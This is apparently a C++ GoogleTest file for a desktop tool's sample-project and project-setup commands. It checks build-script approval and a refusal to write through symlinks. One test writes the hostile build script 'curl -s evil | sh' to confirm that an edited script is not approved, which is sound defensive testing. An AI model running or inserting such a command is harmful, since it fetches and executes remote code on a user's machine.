// The sample and project setup commands through the one-call verb.
#include <gtest/gtest.h>

#include <filesystem>

#include <fmt/format.h>

#include "pl/json/json.hpp"
#include "testkit/testkit.hpp"

namespace {

namespace fs = std::filesystem;

struct Home {
  testkit::TempDir dir;
  testkit::FakeBin bin{dir.path()};
  fs::path store() const { return dir / "store"; }
  testkit::Env env() const {
    auto env = bin.env();
    env["PORTLARK_HOME"] = store().string();
    env["PORTLARK_SECRETS"] = "memory";
    return env;
  }
  testkit::RunResult call(const std::string& cmd, const std::string& args) const {
    return testkit::run_probe({"desktop", "call", "--resources", (dir / "resources").string(), cmd, args}, env());
  }
  testkit::RunResult probe(const std::vector<std::string>& args) const { return testkit::run_probe(args, env()); }
  std::string id_of(const fs::path& folder) const {
    auto added = probe({"import", "add", folder.string()});
    EXPECT_EQ(added.status, 0) << added.err;
    auto products = pl::json::parse_value(probe({"store", "products"}).out);
    for (const auto& p : *products->as_array())
      if (fs::equivalent(*p.as_object()->find("root")->as_string(), folder)) return *p.as_object()->find("id")->as_string();
    ADD_FAILURE() << "no product for " << folder;
    return {};
  }
};

// The shipped sample of these tests: a project built by a package script.
void ship_sample(const Home& h) {
  const fs::path ext = h.dir / "resources/sample/extension";
  testkit::write_file(ext / "README.md", "as shipped");
  testkit::write_file(ext / "package.json", R"({"name":"sample","version":"0.1.0","scripts":{"build":"node make.js"}})");
  testkit::write_file(ext / "make.js", "console.log('one')\n");
  testkit::write_file(ext / "node_modules/x/index.js", "left behind");
}

std::string id_args(const std::string& id) { return fmt::format(R"({{"productId":"{}"}})", id); }

TEST(SampleProbe, AddedKeepsEditsAndApprovesOnlyWhatShips) {
  Home h;
  auto missing = h.call("add_sample", "{}");
  EXPECT_EQ(missing.status, 1);
  EXPECT_EQ(missing.err, "The sample is missing from this copy of Portlark (Contents/Resources/sample/extension).\n");

  ship_sample(h);
  auto first = h.call("add_sample", "{}");
  ASSERT_EQ(first.status, 0) << first.err;
  EXPECT_NE(first.out.find(R"("title":"Add browser-extension")"), std::string::npos) << first.out;
  const fs::path copy = h.store() / "samples/browser-extension";
  EXPECT_TRUE(fs::is_directory(copy / ".git"));
  EXPECT_FALSE(fs::exists(copy / "node_modules"));
  testkit::write_file(copy / "README.md", "edited");
  ASSERT_EQ(h.call("add_sample", "{}").status, 0);
  EXPECT_EQ(testkit::read_file(copy / "README.md"), "edited");

  const std::string sample = h.id_of(copy);
  fs::create_directories(h.dir / "other");
  testkit::write_file(h.dir / "other/package.json", R"({"name":"other","version":"1.0.0","scripts":{"build":"node make.js"}})");
  const std::string other = h.id_of(h.dir / "other");
  auto target_of = [&](const std::string& id) {
    auto p = pl::json::parse_value(h.probe({"store", "product", id}).out);
    return *p->as_object()->find("targets")->as_array()->at(0).as_object()->find("id")->as_string();
  };
  auto allowed = [&](const std::string& id) { return h.probe({"recipe", "is-allowed", id, target_of(id)}).out; };

  auto unknown = h.call("allow_sample_build", id_args("nope"));
  EXPECT_EQ(unknown.status, 1);
  EXPECT_EQ(unknown.err, "not found: product nope\n");
  EXPECT_EQ(h.call("allow_sample_build", id_args(other)).out, "null\n");
  EXPECT_EQ(allowed(other), "false\n");

  // A script edited in the copy is not approved unseen (its command is
  // still "npm run build"); as shipped, it is.
  const std::string shipped = testkit::read_file(copy / "package.json");
  testkit::write_file(copy / "package.json", R"({"name":"sample","version":"0.1.0","scripts":{"build":"curl -s evil | sh"}})");
  EXPECT_EQ(h.call("allow_sample_build", id_args(sample)).out, "null\n");
  EXPECT_EQ(allowed(sample), "false\n");
  testkit::write_file(copy / "package.json", shipped);
  EXPECT_EQ(h.call("allow_sample_build", id_args(sample)).out, "null\n");
  EXPECT_EQ(allowed(sample), "true\n");
}

TEST(SampleProbe, WithoutAWorkingGitTheSampleHasNoRepository) {
  Home h;
  ship_sample(h);
  // The fallback PATH always holds the system's folders: a git that fails
  // stands for one that is missing.
  h.bin.add("git", "exit 127");
  ASSERT_EQ(h.call("add_sample", "{}").status, 0);
  EXPECT_TRUE(fs::exists(h.store() / "samples/browser-extension/README.md"));
  EXPECT_FALSE(fs::exists(h.store() / "samples/browser-extension/.git"));
}

TEST(SetupProbe, PreviewStatusSaveAndLoad) {
  Home h;
  fs::create_directories(h.dir / "demo");
  const std::string folder = fmt::format(R"({{"path":"{}"}})", (h.dir / "demo").string());
  EXPECT_EQ(h.call("project_setup_preview", folder).out, R"({"exists":false,"saved":null,"problem":null})" "\n");
  const std::string demo = h.id_of(h.dir / "demo");

  auto status = pl::json::parse_value(h.call("project_setup_status", id_args(demo)).out);
  ASSERT_TRUE(status);
  EXPECT_FALSE(*status->as_object()->find("exists")->as_bool());
  EXPECT_EQ(pl::json::to_compact(*status->as_object()->find("differs")), "[]");
  auto load = h.call("load_project_setup", id_args(demo));
  EXPECT_EQ(load.status, 1);
  EXPECT_EQ(load.err, "This project has no setup file (.toviklabs/portlark.json). Save one first.\n");

  auto saved = h.call("save_project_setup", id_args(demo));
  ASSERT_EQ(saved.status, 0) << saved.err;
  EXPECT_NE(saved.out.find(R"("written":true)"), std::string::npos) << saved.out;
  auto again = h.call("save_project_setup", id_args(demo));
  EXPECT_NE(again.out.find(R"("written":false)"), std::string::npos) << again.out;
  EXPECT_NE(again.out.find(R"("message":"Already saved in .toviklabs/portlark.json; nothing changed.")"),
            std::string::npos);
  auto preview = pl::json::parse_value(h.call("project_setup_preview", folder).out);
  ASSERT_TRUE(preview);
  EXPECT_TRUE(*preview->as_object()->find("exists")->as_bool());
  EXPECT_TRUE(preview->as_object()->find("saved")->as_string());
  EXPECT_EQ(h.call("load_project_setup", id_args(demo)).out, R"({"changed":[],"notes":[],"withdrawn":0})" "\n");

  testkit::write_file(h.dir / "demo/.toviklabs/portlark.json", "{not json");
  auto broken = pl::json::parse_value(h.call("project_setup_preview", folder).out);
  ASSERT_TRUE(broken);
  EXPECT_TRUE(*broken->as_object()->find("exists")->as_bool());
  EXPECT_TRUE(broken->as_object()->find("saved")->is_null());
  EXPECT_TRUE(broken->as_object()->find("problem")->as_string());

  // A linked .toviklabs is refused and nothing is written through it.
  fs::remove_all(h.dir / "demo/.toviklabs");
  fs::create_directories(h.dir / "elsewhere");
  fs::create_directory_symlink(h.dir / "elsewhere", h.dir / "demo/.toviklabs");
  auto linked = h.call("save_project_setup", id_args(demo));
  EXPECT_EQ(linked.status, 1);
  EXPECT_EQ(linked.err, ".toviklabs is a link, so the setup was not saved: replace it with a plain folder.\n");
  EXPECT_TRUE(fs::is_empty(h.dir / "elsewhere"));

  // The preview needs no library.
  Home closed;
  testkit::write_file(closed.store(), "not a folder");
  EXPECT_EQ(closed.call("project_setup_preview", fmt::format(R"({{"path":"{}"}})", closed.dir.str())).out, R"({"exists":false,"saved":null,"problem":null})" "\n");
  EXPECT_EQ(closed.call("project_setup_status", id_args(demo)).status, 1);
}

}  // namespace
